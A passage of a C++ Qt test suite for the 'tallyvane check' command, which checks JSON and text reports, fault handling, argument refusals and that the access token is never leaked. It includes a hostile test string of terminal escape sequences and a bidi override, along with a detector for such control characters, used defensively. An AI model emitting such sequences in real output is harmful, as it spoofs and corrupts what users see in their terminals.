#include "allowance_panel_model.h"
#include "app_context.h"
#include "app_root.h"
#include "cap_warnings.h"
#include "config_text.h"
#include "csv_text.h"
#include "daily_check.h"
#include "device_identifier.h"
#include "encoded_config.h"
#include "fake_credential_store.h"
#include "home_page_model.h"
#include "json.h"
#include "memory_preferences_store.h"
#include "money.h"
#include "order_csv.h"
#include "period_history_model.h"
#include "sqlite_preferences_store.h"
#include "sqlite_result_store.h"
#include "stand_in_service.h"
#include "systemd_user_timer.h"
#include "wait_for_task.h"
#include "date_format.h"
#include "money.h"
#include "service_kind.h"

#include <QDBusConnection>

#include <QDir>
#include <QAbstractItemModelTester>
#include <QDirIterator>
#include <QEventLoop>
#include <QFile>
#include <QProcess>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>

#include <ctime>
#include <sqlite3.h>

// Lets a StandInService::Fault travel in a QTest data column.
Q_DECLARE_METATYPE(StandInService::Fault)

namespace {

// How a check's standard streams are set up beyond its input.
struct Streams {
    QString outputFile;     // standard output goes there when given
    bool closeInput = true; // false: left open after the input, as a pipe may be
};

// The default status -1 stands for a child that was killed at the time limit or did not exit
// normally.
struct Outcome {
    int status = -1;
    QByteArray out;
    QByteArray err;
};

// The parcel history's path as the program's configuration gives it, the path that parcel faults
// are injected on.
QString parcelHistoryPath()
{
    return configText(EncodedConfig::pathParcelHistory);
}

// The same device id for each run; the tests that build a window-side AppRoot use it.
class FixedIdentifier : public DeviceIdentifier {
public:
    QString deviceId() override { return QStringLiteral("machine-1"); }
};

// The desktop's notification service as the test's own listener on the private session bus.
class NotificationListener : public QObject {
    Q_OBJECT
    Q_CLASSINFO("D-Bus Interface", "org.freedesktop.Notifications")

public:
    // The summary of each Notify call, in the order heard; the tests compare it with the expected
    // titles.
    QStringList titles;

public slots:
    // Takes the eight arguments of the notification interface's Notify call and keeps only the
    // summary; the id returned is the count so far, so the first notice gets 1.
    uint Notify(const QString &, uint, const QString &, const QString &summary, const QString &,
                const QStringList &, const QVariantMap &, int)
    {
        titles.append(summary);
        return uint(titles.size());
    }
};

// The desktop's notification service on the private session bus while it lives.
class ListeningDesktop {
public:
    // Listening needs a connected session bus, the object exported at the interface's path and the
    // well-known name registered; if any step fails, listening() is false and the tests that need
    // it skip.
    ListeningDesktop() : _bus(QDBusConnection::sessionBus())
    {
        _listening = _bus.isConnected() &&
                     _bus.registerObject(QStringLiteral("/org/freedesktop/Notifications"),
                                         &listener, QDBusConnection::ExportAllSlots) &&
                     _bus.registerService(QStringLiteral("org.freedesktop.Notifications"));
    }
    // Gives the name and object up again, so that the next test can register them.
    ~ListeningDesktop()
    {
        _bus.unregisterService(QStringLiteral("org.freedesktop.Notifications"));
        _bus.unregisterObject(QStringLiteral("/org/freedesktop/Notifications"));
    }
    ListeningDesktop(const ListeningDesktop &) = delete;
    ListeningDesktop &operator=(const ListeningDesktop &) = delete;

    bool listening() const { return _listening; }
    // Public, so that the tests read the titles directly.
    NotificationListener listener;

private:
    QDBusConnection _bus;
    bool _listening = false;
};

// Another program's connection to the store file, holding its write lock while it lives.
class OtherProgram {
public:
    // SQLITE_OPEN_READWRITE without SQLITE_OPEN_CREATE: the file has to exist already for the
    // locks below to take hold.
    explicit OtherProgram(const QString &path)
    {
        sqlite3_open_v2(QFile::encodeName(path).constData(), &_db, SQLITE_OPEN_READWRITE, nullptr);
    }
    // Closing the connection ends any transaction left open, and so releases the lock, when the
    // object goes out of scope at the end of a test.
    ~OtherProgram() { sqlite3_close(_db); }
    OtherProgram(const OtherProgram &) = delete;
    OtherProgram &operator=(const OtherProgram &) = delete;

    // Takes the write lock and keeps it until the connection closes, since nothing commits the
    // transaction.
    bool lock() { return sqlite3_exec(_db, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr) == 0; }
    // Held against readers too: in exclusive locking mode a write keeps the lock.
    bool lockAgainstReaders()
    {
        // The insert makes a real write under exclusive locking mode, and after COMMIT the
        // connection keeps its lock; the first statement that fails ends the attempt with false.
        // The preference table has to exist, so the store must have been opened before.
        for (const char *sql :
             {"PRAGMA locking_mode=EXCLUSIVE", "BEGIN EXCLUSIVE",
              "INSERT OR REPLACE INTO preference(key, value) VALUES('other', 1)", "COMMIT"}) {
            if (sqlite3_exec(_db, sql, nullptr, nullptr, nullptr) != SQLITE_OK)
                return false;
        }
        return true;
    }

private:
    sqlite3 *_db = nullptr;
};

// Characters a terminal runs or that reverse a text: C0 but the line feed, DEL and C1, the
// bidirectional embeddings, overrides and isolates.
QString firstControl(const QByteArray &bytes)
{
    // Returns the first such character as "U+" and four lowercase hex digits, for example "U+001b"
    // for escape, or an empty string when there is none.
    for (const QChar c : QString::fromUtf8(bytes)) {
        const char16_t u = c.unicode();
        // The line feed is the only C0 character let through, as it ends every output line; a tab
        // or carriage return counts as a control.
        if ((u < 0x20 && u != u'\n') || (u >= 0x7F && u <= 0x9F) || (u >= 0x202A && u <= 0x202E) ||
            (u >= 0x2066 && u <= 0x2069))
            return QStringLiteral("U+%1").arg(int(u), 4, 16, QChar(u'0'));
    }
    return QString();
}

// An address that would clear the screen, retitle the window and reverse what follows.
const QString hostileText =
    QStringLiteral("\u001b]0;owned\u0007\u001b[2J\u009b31m12 Lê Lợi\u202Eexe.txt");

} // namespace

// `tallyvane check` in a child process of its own against the stand-in: what it prints, its exit
// status, and where the token goes.
class TestCommandLineCheck : public QObject {
    Q_OBJECT

    // Seven hours ahead of UTC for this process and the checks it starts, set before the stand-in
    // makes its histories: parcel times the service gives in UTC are then written with another
    // offset than their own.
    [[maybe_unused]] const bool _localZone = [] {
        qputenv("TZ", "Asia/Ho_Chi_Minh");
        tzset();
        return true;
    }();
    StandInService _standIn;
    // Made afresh in init(), so that each test's data and config folders start empty.
    std::unique_ptr<QTemporaryDir> _home;

    // Starts the check driver with its arguments and writes the input at once; the caller owns the
    // returned process and waits for it.
    std::unique_ptr<QProcess> startCheck(const QStringList &arguments, const QByteArray &input,
                                         const QMap<QString, QString> &settings = {},
                                         const Streams &streams = {})
    {
        auto process = std::make_unique<QProcess>();
        process->setProgram(QStringLiteral(CHECK_DRIVER));
        process->setArguments(arguments);
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("CHECK_DRIVER_BASE_URL"), _standIn.baseUrl().toString());
        // Settings go in after the base address, so one can replace it, as serviceGoneBeforeTheRun
        // does; the XDG folders go in last and always point into the test's home.
        for (auto it = settings.cbegin(); it != settings.cend(); ++it)
            environment.insert(it.key(), it.value());
        environment.insert(QStringLiteral("XDG_DATA_HOME"), _home->filePath(QStringLiteral("data")));
        environment.insert(QStringLiteral("XDG_CONFIG_HOME"),
                           _home->filePath(QStringLiteral("config")));
        process->setProcessEnvironment(environment);
        if (!streams.outputFile.isEmpty())
            process->setStandardOutputFile(streams.outputFile);
        process->start();
        process->write(input);
        // Closing gives the child end of input after its line; closeInput false leaves the pipe
        // open, to show that the check does not wait for more.
        if (streams.closeInput)
            process->closeWriteChannel();
        return process;
    }

    // Checks run at once, each with its arguments and standard input.
    QList<Outcome> runChecks(const QList<QPair<QStringList, QByteArray>> &checks,
                             const QMap<QString, QString> &settings = {})
    {
        // Every check is started before any is waited on, so they run at the same time.
        std::vector<std::unique_ptr<QProcess>> processes;
        for (const auto &[arguments, input] : checks)
            processes.push_back(startCheck(arguments, input, settings));
        return waitForChecks(processes);
    }

    // What each started check gave once all have ended; an outcome of status -1 for one that
    // had not ended in two minutes, and was killed.
    QList<Outcome> waitForChecks(const std::vector<std::unique_ptr<QProcess>> &processes)
    {
        // The stand-in answers on this thread: wait in an event loop, never in waitFor...().
        QEventLoop loop;
        // True once every child is NotRunning; an empty list counts as ended.
        const auto ended = [&processes] {
            return std::all_of(processes.begin(), processes.end(), [](const auto &process) {
                return process->state() == QProcess::NotRunning;
            });
        };
        for (const auto &process : processes)
            connect(process.get(), &QProcess::finished, &loop, [&] {
                if (ended())
                    loop.quit();
            });
        // Two minutes for the whole set; if the timer fires first, the children still running are
        // killed below.
        QTimer::singleShot(120000, &loop, &QEventLoop::quit);
        // Skips the loop when every child has already ended.
        if (!ended())
            loop.exec();
        QList<Outcome> outcomes;
        for (const auto &process : processes) {
            // A child still running is killed and reaped, and its outcome stays the default one:
            // status -1 and no output.
            if (process->state() != QProcess::NotRunning) {
                process->kill();
                process->waitForFinished();
                outcomes.append(Outcome());
                continue;
            }
            // A crash also gives status -1, since exitCode() holds nothing useful after one.
            outcomes.append(
                {process->exitStatus() == QProcess::NormalExit ? process->exitCode() : -1,
                 process->readAllStandardOutput(), process->readAllStandardError()});
        }
        return outcomes;
    }

    Outcome runCheck(const QStringList &arguments, const QByteArray &input = {},
                     const QMap<QString, QString> &settings = {})
    {
        // One check's outcome, through the same path as several run together.
        return runChecks({{arguments, input}}, settings).constFirst();
    }

    // Wraps the arguments as "check ... --token-stdin" and feeds the demo account's token as one
    // line, so nothing is stored; for example {"--cap", "0"} runs "check --cap 0 --token-stdin".
    Outcome runWithToken(QStringList arguments)
    {
        arguments.prepend(QStringLiteral("check"));
        arguments.append(QStringLiteral("--token-stdin"));
        return runCheck(arguments, StandInService::demoAccount().accessToken.toUtf8() + "\n");
    }

    // The store file that the children write under the XDG_DATA_HOME that startCheck gives them;
    // tests open or lock it directly.
    QString storePath() const
    {
        return _home->filePath(QStringLiteral("data/Tallyvane/Tallyvane/preferences.sqlite3"));
    }

    // The daily check's arguments for `account`, with a cap of which this month's total is 85 %.
    QStringList notifyingCheck(const StandInAccount &account)
    {
        // The cap is total / 0.85, cut to a whole number, so this month's total sits just over 85
        // % of it: past the 80 % notice, short of the 100 % one. For example a total of 850000
        // gives a cap of 1000000.
        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
        double total = 0.0;
        for (const QChar code : {u'T', u'P', u'F'})
            total += _standIn.expected(code, period.start, period.end, account.userId).total;
        // An account with no spending this period gets no arguments, and the callers' QVERIFY on
        // an empty list then fails.
        if (total <= 0)
            return {};
        // The timer's own arguments, so the run is the one the daily unit would start.
        QStringList command = timerArguments();
        command << "--token-stdin"
                << "--cap" << QString::number(qint64(total / 0.85));
        return command;
    }

    // The arguments the daily timer's unit runs the program with.
    static QStringList timerArguments()
    {
        // Takes the text after the first "ExecStart=" in the unit that SystemdUserTimer writes for
        // the daily command, up to the line end, splits it as the unit's command and drops the
        // program name; a line it cannot split gives an empty list.
        const QString unit = QString::fromUtf8(
            SystemdUserTimer::serviceUnit(DailyCheck::command(QStringLiteral("tallyvane"))));
        const std::optional<QStringList> command = SystemdUserTimer::commandOf(
            unit.section(QStringLiteral("ExecStart="), 1).section(u'\n', 0, 0));
        return command ? command->mid(1) : QStringList();
    }

    // Every byte of the files the run left in its data folder.
    QByteArray storedBytes() const
    {
        // Reads every file, hidden ones included, anywhere under the test's home; a file that
        // cannot be opened is skipped.
        QByteArray bytes;
        QDirIterator files(_home->path(), QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
        while (files.hasNext()) {
            QFile file(files.next());
            if (file.open(QIODevice::ReadOnly))
                bytes += file.readAll();
        }
        return bytes;
    }

private slots:
    void initTestCase() { _standIn.listen(0); }

    void init()
    {
        _standIn.reset();
        _home = std::make_unique<QTemporaryDir>();
        QVERIFY(_home->isValid());
    }

    // services lists the codes the output must hold, in order; monthsBack picks the billing
    // period; parcelFails makes the parcel history answer with server errors; status is the
    // expected exit status.
    void printsTheCountedOrders_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QStringList>("services");
        QTest::addColumn<int>("monthsBack");
        QTest::addColumn<bool>("parcelFails");
        QTest::addColumn<int>("status");
        QTest::newRow("every service, this month") << QStringList() << QStringList{"T", "P", "F"}
                                                   << 0 << false << 0;
        QTest::newRow("parcels only") << QStringList{"--services", "P"} << QStringList{"P"} << 0
                                      << false << 0;
        // "f,T" gives F then T: lower case is taken, and the order given is kept.
        QTest::newRow("previous month, food then transport")
            << QStringList{"--month", "previous", "--services", "f,T"} << QStringList{"F", "T"}
            << 1 << false << 0;
        QTest::newRow("parcel history failing: exit 4, the others intact")
            << QStringList() << QStringList{"T", "P", "F"} << 0 << true << 4;
    }

    void printsTheCountedOrders()
    {
        QFETCH(QStringList, arguments);
        QFETCH(QStringList, services);
        QFETCH(int, monthsBack);
        QFETCH(bool, parcelFails);
        QFETCH(int, status);
        if (parcelFails)
            _standIn.injectFault(parcelHistoryPath(), StandInService::Fault::serverError(), 1000);

        // The format and cap are appended to the local arguments, which the last check below then
        // searches for the token too.
        const Outcome outcome = runWithToken(arguments << "--format" << "json" << "--cap" << "2000000");
        QVERIFY2(outcome.status == status, outcome.err.constData());
        const Json document = Json::parse(outcome.out.toStdString(), nullptr, false);
        QVERIFY2(document.is_object(), outcome.out.constData());
        QCOMPARE(document["version"].get<int>(), 1);
        // incomplete is true exactly when a service failed.
        QCOMPARE(document["incomplete"].get<bool>(), parcelFails);

        const StandInService::Period period =
            StandInService::billingPeriod(QDate::currentDate(), monthsBack);
        QCOMPARE(QDateTime::fromString(QString::fromStdString(document["period"]["start"]),
                                       Qt::ISODate),
                 period.start);
        const QString userId = StandInService::demoAccount().userId;
        double total = 0.0;
        QCOMPARE(int(document["services"].size()), services.size());
        // Entries come in the order asked for, so entry i belongs to services[i].
        for (int i = 0; i < services.size(); ++i) {
            const Json &entry = document["services"][size_t(i)];
            const QString code = services.at(i);
            QCOMPARE(QString::fromStdString(entry["service"]), code);
            // A failed service carries its failure text and a count of 0; its records are not
            // compared.
            if (parcelFails && code == u"P") {
                QVERIFY(entry["failure"].is_string());
                QCOMPARE(entry["count"].get<int>(), 0);
                continue;
            }
            QVERIFY(entry["failure"].is_null());
            const auto expected = _standIn.expected(code.at(0), period.start, period.end, userId);
            QStringList ids;
            for (const Json &record : entry["records"]) {
                ids.append(QString::fromStdString(record["id"]));
                // Local time with its offset, whatever zone the service gave.
                const QString created = QString::fromStdString(record["created"]);
                // The offset is +07:00 because TZ was set for this process and its children at the
                // top of the class.
                QVERIFY2(created.endsWith(u"+07:00"_qs), qPrintable(created));
            }
            QCOMPARE(ids, expected.ids);
            QCOMPARE(entry["count"].get<int>(), expected.count);
            QCOMPARE(entry["total"].get<double>(), expected.total);
            total += expected.total;

            // The orders not counted, each with the fields of a counted one and its reason: the
            // period's are the stand-in's, and with the counted ones they are every order of the
            // period; the others lie within a day of its edges.
            QList<QPair<QString, QString>> excludedInPeriod;
            // Each excluded order carries every key that any counted record has.
            for (const Json &order : entry["excluded"]) {
                for (const Json &record : entry["records"])
                    for (const auto &[key, value] : record.items())
                        QVERIFY2(order.contains(key), key.c_str());
                const QString id = QString::fromStdString(order["id"]);
                const QString reason = QString::fromStdString(order["reason"]);
                const QDateTime created = QDateTime::fromString(
                    QString::fromStdString(order["created"]), Qt::ISODate);
                if (reason == u"repeated") {
                    // Named again each time the history lists it again.
                    continue;
                }
                if (created > period.start && created < period.end) {
                    excludedInPeriod.append({id, reason});
                } else {
                    QCOMPARE(reason, u"outside_period"_qs);
                    QVERIFY(created >= period.start.addDays(-1) &&
                            created <= period.end.addDays(1));
                }
            }
            QCOMPARE(excludedInPeriod, expected.excluded);
            QCOMPARE(ids.size() + excludedInPeriod.size(), expected.orders);
        }
        // The totals add across services, and left is cap minus total: with a total of 1200000,
        // left is 800000; past the cap it goes negative.
        QCOMPARE(document["total"].get<double>(), total);
        QCOMPARE(document["cap"].get<double>(), 2000000.0);
        QCOMPARE(document["left"].get<double>(), 2000000.0 - total);
        // Standard error is no terminal here: errors only.
        QCOMPARE(outcome.err.isEmpty(), !parcelFails);

        // The token came only on standard input: it may appear in no output stream, no stored file
        // and no argument.
        const QByteArray token = StandInService::demoAccount().accessToken.toUtf8();
        QVERIFY(!outcome.out.contains(token));
        QVERIFY(!outcome.err.contains(token));
        QVERIFY(!storedBytes().contains(token));
        QVERIFY(!arguments.join(u' ').contains(QString::fromUtf8(token)));
    }

    // Whose token it is decides food group and gift orders. However the token check fails short
    // of refusing the token, the figures are the stand-in's, or the run is incomplete with the
    // service named: never decided for nobody or for the stored account, and so too low.
    void tokenCheckFailures_data()
    {
        QTest::addColumn<StandInService::Fault>("fault");
        QTest::addColumn<QString>("session"); // none, other (another account stored), own
        QTest::addColumn<bool>("daily");
        QTest::addColumn<bool>("identified"); // whether the run can know the user

        const StandInAccount demo = StandInService::demoAccount();
        using Fault = StandInService::Fault;
        // A successful answer whose user_data has a name and token but no user id: the token is
        // taken, yet its owner stays unknown.
        const QByteArray withoutId = QByteArray::fromStdString(
            Json{{"code", 143},
                 {"message", "Thành công"},
                 {"user_data",
                  {{"user_name", demo.userName.toStdString()},
                   {"access_token", demo.accessToken.toStdString()}}}}
                .dump());
        // Each fault fails the token-login call without refusing the token; each is run for three
        // stored sessions, by hand and by the daily timer, 42 rows in all.
        const QList<QPair<const char *, Fault>> faults = {
            {"HTTP 500", Fault::serverError(true)},
            {"HTTP 503", Fault::raw(503, "Service Unavailable", "text/plain")},
            {"not JSON", Fault::notJson()},
            {"an error code alone", Fault::errorCode(500)},
            {"a redirect", Fault::redirect(302, "http://127.0.0.2:9/elsewhere")},
            {"a user without an id", Fault::raw(200, withoutId)},
            {"the connection closed", Fault::closeConnection()},
        };
        for (const auto &[name, fault] : faults) {
            for (const bool daily : {false, true}) {
                const QByteArray how = daily ? " (daily check)" : "";
                QTest::newRow(QByteArray(name) + ", nothing stored" + how)
                    << fault << "none" << daily << false;
                QTest::newRow(QByteArray(name) + ", another account stored" + how)
                    << fault << "other" << daily << false;
                // Only when the token's own account is stored can the run know the user, since it
                // then reads no token from input.
                QTest::newRow(QByteArray(name) + ", the token's own account stored" + how)
                    << fault << "own" << daily << true;
            }
        }
    }

    void tokenCheckFailures()
    {
        QFETCH(StandInService::Fault, fault);
        QFETCH(QString, session);
        QFETCH(bool, daily);
        QFETCH(bool, identified);

        const StandInAccount demo = StandInService::demoAccount();
        // The "other" row stores directAccount; "none" stores nothing and "own" stores the demo
        // account.
        const StandInAccount stored =
            session == u"other" ? StandInService::directAccount() : demo;
        QMap<QString, QString> settings;
        // The stored user record goes in as JSON through CHECK_DRIVER_STORED_USER, which the
        // driver saves into in-memory stores for that run.
        if (session != u"none")
            settings.insert(QStringLiteral("CHECK_DRIVER_STORED_USER"),
                            QString::fromStdString(Json{{"user_name", stored.userName.toStdString()},
                                                        {"user_id", stored.userId.toStdString()},
                                                        {"access_token",
                                                         stored.accessToken.toStdString()}}
                                                       .dump()));
        QStringList arguments = daily ? timerArguments() : QStringList{QStringLiteral("check")};
        arguments << "--format" << "json";
        QByteArray input;
        // With its own account stored, the check uses the stored token; otherwise the demo token
        // comes on standard input.
        if (session != u"own") {
            arguments << "--token-stdin";
            input = demo.accessToken.toUtf8() + "\n";
        }
        // The fault is set on the token-login path only; the histories answer normally.
        _standIn.injectFault(configText(EncodedConfig::pathTokenLogin), fault);

        const Outcome outcome = runCheck(arguments, input, settings);
        const Json document = Json::parse(outcome.out.toStdString(), nullptr, false);
        QVERIFY2(document.is_object(), outcome.err.constData());
        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
        QStringList failed;
        for (const Json &entry : document["services"]) {
            const QString code = QString::fromStdString(entry["service"]);
            // A failed service must be named on standard error as "<code>: ".
            if (!entry["failure"].is_null()) {
                failed.append(code);
                QVERIFY2(outcome.err.contains(code.toUtf8() + ": "), outcome.err.constData());
                continue;
            }
            // Figures are compared with the demo user's, the token's owner, even when another
            // account is stored.
            const auto expected = _standIn.expected(code.at(0), period.start, period.end, demo.userId);
            QStringList ids;
            for (const Json &record : entry["records"]) {
                ids.append(QString::fromStdString(record["id"]));
                // Local time with its offset, whatever zone the service gave.
                const QString created = QString::fromStdString(record["created"]);
                QVERIFY2(created.endsWith(u"+07:00"_qs), qPrintable(created));
            }
            QCOMPARE(ids, expected.ids);
            QCOMPARE(entry["total"].get<double>(), expected.total);
        }
        QCOMPARE(document["incomplete"].get<bool>(), !failed.isEmpty());
        // Exit status 4 when any service failed, 0 otherwise.
        QVERIFY2(outcome.status == (failed.isEmpty() ? 0 : 4), outcome.err.constData());
        // The demo account's food history holds group and gift orders of its own.
        QCOMPARE(failed, identified ? QStringList() : QStringList{"F"});
        // When the owner is not known, standard error has to say so.
        if (!identified)
            QVERIFY2(outcome.err.contains("did not say whose token"), outcome.err.constData());
    }

    // The service gone from the start: every service is named as failed, none counted as 0.
    void serviceGoneBeforeTheRun()
    {
        // A port that was free a moment ago and is closed again, so nothing listens on it.
        QTcpServer closed;
        QVERIFY(closed.listen(QHostAddress::LocalHost, 0));
        const QString address = QStringLiteral("http://127.0.0.1:%1/").arg(closed.serverPort());
        closed.close();
        QStringList arguments = {QStringLiteral("check"), QStringLiteral("--format"),
                                 QStringLiteral("json"), QStringLiteral("--token-stdin")};
        // The setting replaces the base address that startCheck puts in.
        const Outcome outcome =
            runCheck(arguments, StandInService::demoAccount().accessToken.toUtf8() + "\n",
                     {{QStringLiteral("CHECK_DRIVER_BASE_URL"), address}});
        // Status 4, and every service is named as failed below.
        QVERIFY2(outcome.status == 4, outcome.err.constData());
        const Json document = Json::parse(outcome.out.toStdString(), nullptr, false);
        QVERIFY2(document.is_object(), outcome.err.constData());
        QVERIFY(document["incomplete"].get<bool>());
        for (const Json &entry : document["services"])
            QVERIFY(entry["failure"].is_string());
    }

    // Standard output that takes nothing, and standard input left open after the token's line:
    // the first is an error, the second no reason to wait.
    void outputLostOrInputLeftOpen_data()
    {
        QTest::addColumn<bool>("fullOutput");
        QTest::addColumn<int>("status");
        QTest::newRow("standard output on a full disk") << true << 1;
        QTest::newRow("standard input left open after the token") << false << 0;
    }

    void outputLostOrInputLeftOpen()
    {
        QFETCH(bool, fullOutput);
        QFETCH(int, status);
        std::vector<std::unique_ptr<QProcess>> processes;
        // The Streams pair ties the two cases together: /dev/full, which refuses every write, with
        // input closed, or the usual output with input left open after the token line.
        processes.push_back(startCheck(
            {QStringLiteral("check"), QStringLiteral("--services"), QStringLiteral("P"),
             QStringLiteral("--token-stdin")},
            StandInService::demoAccount().accessToken.toUtf8() + "\n", {},
            {fullOutput ? QStringLiteral("/dev/full") : QString(), fullOutput}));
        const Outcome outcome = waitForChecks(processes).constFirst();
        // With input left open, the check must still end by itself, within the two minutes
        // waitForChecks allows, with status 0.
        QVERIFY2(outcome.status == status, outcome.err.constData());
        if (fullOutput)
            QVERIFY2(outcome.err.contains("cannot write the result"), outcome.err.constData());
    }

    void refusesWhatItCannotRun_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QByteArray>("input");
        QTest::addColumn<bool>("revoked");
        QTest::addColumn<bool>("storeLocked"); // against readers too, by another program
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("saying");
        const QByteArray token = StandInService::demoAccount().accessToken.toUtf8();
        QTest::newRow("refused token")
            << QStringList{"check", "--token-stdin"} << token << true << false << 3
            << "refused the access token (Access token không hợp lệ)";
        QTest::newRow("refused token, the log asked for")
            << QStringList{"check", "--token-stdin", "--verbose"} << token << true << false << 3
            << "tallyvane.client: ";
        QTest::newRow("nobody signed in")
            << QStringList{"check"} << QByteArray() << false << false << 3 << "nobody is signed in";
        // Status 1: with the store locked against readers, whether anyone is signed in cannot be
        // known.
        QTest::newRow("store locked even against readers: not known who is signed in")
            << QStringList{"check"} << QByteArray() << false << true << 1
            << "cannot read the stored session";
        QTest::newRow("empty standard input")
            << QStringList{"check", "--token-stdin"} << QByteArray("\n") << false << false << 3
            << "no access token";
        // Mistakes in the arguments give status 2 and the hint.
        QTest::newRow("unknown option") << QStringList{"check", "--token", "x"} << QByteArray()
                                        << false << false << 2 << "Try 'tallyvane --help'";
        QTest::newRow("unknown command") << QStringList{"chek"} << QByteArray() << false << false
                                         << 2 << "\"chek\" is not a command";
        QTest::newRow("unknown month") << QStringList{"check", "--month", "next"} << QByteArray()
                                       << false << false << 2 << "--month takes";
        QTest::newRow("unknown service")
            << QStringList{"check", "--services", "T,X"} << QByteArray() << false << false << 2
            << "--services takes";
        QTest::newRow("cap not a number") << QStringList{"check", "--cap", "1.5tr"} << QByteArray()
                                          << false << false << 2 << "--cap takes";
        QTest::newRow("unknown format") << QStringList{"check", "--format", "xml"} << QByteArray()
                                        << false << false << 2 << "--format takes";
        QTest::newRow("--all without CSV") << QStringList{"check", "--format", "json", "--all"}
                                           << QByteArray() << false << false << 2
                                           << "--all goes with --format csv";
        QTest::newRow("no command") << QStringList{"--services", "T"} << QByteArray() << false
                                    << false << 2 << "the command is";
    }

    void refusesWhatItCannotRun()
    {
        QFETCH(QStringList, arguments);
        QFETCH(QByteArray, input);
        QFETCH(bool, revoked);
        QFETCH(bool, storeLocked);
        QFETCH(int, status);
        QFETCH(QString, saying);
        // In these rows the input is the token with no line end, so it is revoked exactly as
        // given.
        if (revoked)
            _standIn.revokeToken(QString::fromUtf8(input));
        // For the locked row the store file is made first, so that OtherProgram finds it and can
        // hold its lock against readers; in the other rows it takes no lock.
        if (storeLocked)
            QVERIFY(SqlitePreferencesStore::open(storePath()).store);
        OtherProgram other(storePath());
        if (storeLocked)
            QVERIFY(other.lockAgainstReaders());
        const Outcome outcome = runCheck(arguments, input);
        QVERIFY2(outcome.status == status, outcome.err.constData());
        QVERIFY2(outcome.err.contains(saying.toUtf8()), outcome.err.constData());
        // A refusal prints nothing on standard output.
        QVERIFY(outcome.out.isEmpty());
        // The program's log lines only when asked for: the check's own errors say what failed.
        if (!arguments.contains(u"--verbose"_qs))
            QVERIFY2(!outcome.err.contains("tallyvane."), outcome.err.constData());
        // A mistake in the arguments is one line and the hint, not the whole help.
        if (status == 2)
            QVERIFY2(outcome.err.count('\n') == 2 && !outcome.err.contains("Usage:"),
                     outcome.err.constData());
        // A token given must not be echoed in the errors; the check is left out for empty input.
        if (!input.trimmed().isEmpty())
            QVERIFY(!outcome.err.contains(input));
        // Nothing but the token check was asked.
        QVERIFY(_standIn.requests(configText(EncodedConfig::pathTripHistory)).isEmpty());
    }

    // --format text: the report of "Share kết quả", its summary first with the stand-in's
    // figures, a failed service named and the total then said to lack it.
    void textIsTheReportWithItsSummary_data()
    {
        QTest::addColumn<bool>("parcelFails");
        QTest::addColumn<int>("status");
        QTest::newRow("complete") << false << 0;
        QTest::newRow("parcel history failing: incomplete, said in words") << true << 4;
    }

    void textIsTheReportWithItsSummary()
    {
        QFETCH(bool, parcelFails);
        QFETCH(int, status);
        if (parcelFails)
            _standIn.injectFault(parcelHistoryPath(), StandInService::Fault::serverError(), 1000);
        const double cap = 2000000.0;
        const auto money = [](double amount) { return Money::format(amount); };

        const Outcome outcome = runWithToken({"--format", "text", "--cap", "2000000"});
        QVERIFY2(outcome.status == status, outcome.err.constData());
        const QString text = QString::fromUtf8(outcome.out);
        // The summary is everything before the first block, which starts with a blank line and
        // "█"; the +1 keeps its last line feed, so the split ends with an empty string for
        // takeLast. With no block, indexOf gives -1 and left(0) an empty summary, which the next
        // check fails.
        const QString summary = text.left(text.indexOf(u"\n\n█"_qs) + 1);
        QVERIFY2(!summary.isEmpty(), outcome.out.constData());
        QStringList lines = summary.split(u'\n');
        QCOMPARE(lines.takeLast(), QString());

        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
        // The first line is the period with dates as dd/MM/yyyy; the second, the time of the
        // check, is matched by pattern and then taken as printed, since it changes each run.
        QStringList expected{u"Kỳ : "_qs + DateFormat::format(period.start, u"dd/MM/yyyy"_qs) +
                             u" -> "_qs + DateFormat::format(period.end, u"dd/MM/yyyy"_qs)};
        QVERIFY2(QRegularExpression(u"^Check lúc : \\d\\d:\\d\\d \\d\\d/\\d\\d/\\d{4}$"_qs)
                     .match(lines.value(1))
                     .hasMatch(),
                 qPrintable(lines.value(1)));
        expected.append(lines.value(1));
        double total = 0.0;
        QStringList ids;
        for (const QString &code : {u"T"_qs, u"P"_qs, u"F"_qs}) {
            const QString name = serviceKind(code)->displayName;
            // A failed service's line says it is not counted, with the reason in parentheses, and
            // is taken as printed.
            if (parcelFails && code == u"P") {
                const QString line = lines.value(int(expected.size()));
                QVERIFY2(line.startsWith(name + u" (P) : chưa tính ("_qs) && line.endsWith(u')'),
                         qPrintable(line));
                expected.append(line);
                continue;
            }
            const auto figures = _standIn.expected(code.at(0), period.start, period.end,
                                                   StandInService::demoAccount().userId);
            // Each counted service: name, code, number of orders and total as Money::format writes
            // it.
            expected.append(u"%1 (%2) : %3 đơn, %4"_qs.arg(name, code)
                                .arg(figures.count)
                                .arg(money(figures.total)));
            total += figures.total;
            ids += figures.ids;
        }
        const bool over = total > cap;
        // With a failure, the total line carries "ít nhất" and names the missing service, what is
        // left is "chưa biết", and the last line names what this check lacks.
        if (parcelFails) {
            expected << u"Tổng cộng đã dùng : ít nhất "_qs + money(total) + u" (thiếu Giao hàng)"_qs
                     << u"Hạn mức : "_qs + money(cap) << u"Còn lại trong tháng : chưa biết"_qs;
            if (over)
                expected << u"Vượt hạn mức ít nhất "_qs + money(total - cap);
            QVERIFY2(
                lines.last().startsWith(u"Lần check này chưa đầy đủ, chưa tính: Giao hàng ("_qs),
                qPrintable(lines.last()));
            expected << lines.last();
        } else {
            expected << u"Tổng cộng đã dùng : "_qs + money(total) << u"Hạn mức : "_qs + money(cap)
                     << u"Còn lại trong tháng : "_qs + money(cap - total);
            // An over-cap line only when the total passes the cap.
            if (over)
                expected << u"Vượt hạn mức "_qs + money(total - cap);
        }
        QCOMPARE(lines, expected);

        // Then the blocks, each under its code and name, with the counted orders.
        const QString blocks = text.mid(summary.size() + 1);
        // Each service's block starts with a banner of its code and name.
        for (const QString &banner :
             {u"█  T · Vận chuyển\n"_qs, u"█  P · Giao hàng\n"_qs, u"█  F · Giao đồ ăn\n"_qs})
